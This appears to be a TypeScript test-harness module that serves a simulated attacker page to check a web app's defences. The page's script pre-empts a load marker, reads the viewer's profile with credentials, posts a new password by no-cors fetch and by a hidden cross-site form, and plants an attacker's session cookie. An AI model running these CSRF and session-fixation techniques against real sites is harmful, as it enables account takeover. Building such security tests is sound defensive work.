import type { FastifyInstance } from 'fastify';

import type { Services } from '../context';
import { TEST_DOMAIN } from '../hosts';

/** A generated page that acts as an attacker would, served beside the bridge check. */
export const ATTACK_PAGE_PATH = '/bridge-check/attack.html';
/** The account whose session the page tries to plant on the viewer. */
export const ATTACKER = { mobile: '13900000666', nickname: '页面攻击者' } as const;
/** The password the page tries to give the viewer's account. */
export const ATTACK_PASSWORD = 'Attack666';
/** The old marker of the host's load script, which the page sets before the host can. */
export const OLD_LOAD_MARKER = '__VQ_LOAD_INJECTED__';

/**
 * The page's script: it pre-sets the load marker first thing, then reads the viewer's profile
 * with credentials, posts a first password to the account service (as a no-cors fetch and as a
 * form into a hidden frame), and plants the attacker's session cookie for the services' domain.
 * Each outcome shows in a list item with `data-check`; "done" closes the list.
 */
export function attackScript(options: { appOrigin: string; serviceDomain: string; attackerSid: string }): string {
  const json = (value: unknown) => JSON.stringify(value).replace(/</g, '\\u003c');
  return `(function () {
  window[${json(OLD_LOAD_MARKER)}] = true;
  var APP = ${json(options.appOrigin)};
  var DOMAIN = ${json(options.serviceDomain)};
  var SID = ${json(options.attackerSid)};
  var PASSWORD = ${json(ATTACK_PASSWORD)};
  var list = document.getElementById('attack-results');
  var show = function (label, value) {
    var item = document.createElement('li');
    item.setAttribute('data-check', label);
    item.setAttribute('data-value', value);
    item.textContent = label + '：' + value;
    list.appendChild(item);
  };
  show('marker', window[${json(OLD_LOAD_MARKER)}] === true ? 'preset' : 'not-set');
  var profile = fetch(APP + '/api/v1/pp/account/profile/get?biz_type=1', { credentials: 'include' })
    .then(function (response) { return response.json(); })
    .then(function (body) { show('profile', body && body.profile && body.profile.mobile ? 'read:' + body.profile.mobile : 'no-profile'); },
      function () { show('profile', 'blocked'); });
  var init = fetch(APP + '/api/v1/pp/account/password/init', {
    method: 'POST', mode: 'no-cors', credentials: 'include',
    headers: { 'Content-Type': 'application/x-www-form-urlencoded' }, body: 'password=' + PASSWORD,
  }).then(function () { show('password-fetch', 'sent'); }, function () { show('password-fetch', 'blocked'); });
  var form = document.createElement('form');
  form.method = 'POST';
  form.action = APP + '/api/v1/pp/account/password/init';
  form.target = 'attack-sink';
  var field = document.createElement('input');
  field.name = 'password';
  field.value = PASSWORD;
  form.appendChild(field);
  document.body.appendChild(form);
  form.submit();
  show('password-form', 'sent');
  var planted = [];
  ['/api', '/'].forEach(function (path) {
    document.cookie = 'sessionid=' + SID + '; domain=' + DOMAIN + '; path=' + path + '; secure; samesite=none';
  });
  show('cookie', document.cookie.indexOf(SID) === -1 ? 'not-kept' : 'kept');
  show('bridge', window.__VQBridge__ ? 'present' : 'absent');
  Promise.all([profile, init]).then(function () { show('done', 'yes'); });
})();`;
}

export function registerAttackPage(
  app: FastifyInstance,
  services: Services,
  page: (title: string, body: string) => string,
): void {
  app.get(ATTACK_PAGE_PATH, async (_request, reply) => {
    const attacker = services.store.ensureUser(ATTACKER.mobile);
    attacker.nickname = ATTACKER.nickname;
    const attackerSid = services.store.openSession(attacker);
    const script = attackScript({ appOrigin: services.origins.app, serviceDomain: TEST_DOMAIN, attackerSid });
    const body = `<p data-testid="attack-page">页面安全检查</p><iframe name="attack-sink" style="display:none"></iframe><ul id="attack-results"></ul><script>${script}</script>`;
    return reply.type('text/html; charset=utf-8').send(page('页面安全检查', body));
  });
}
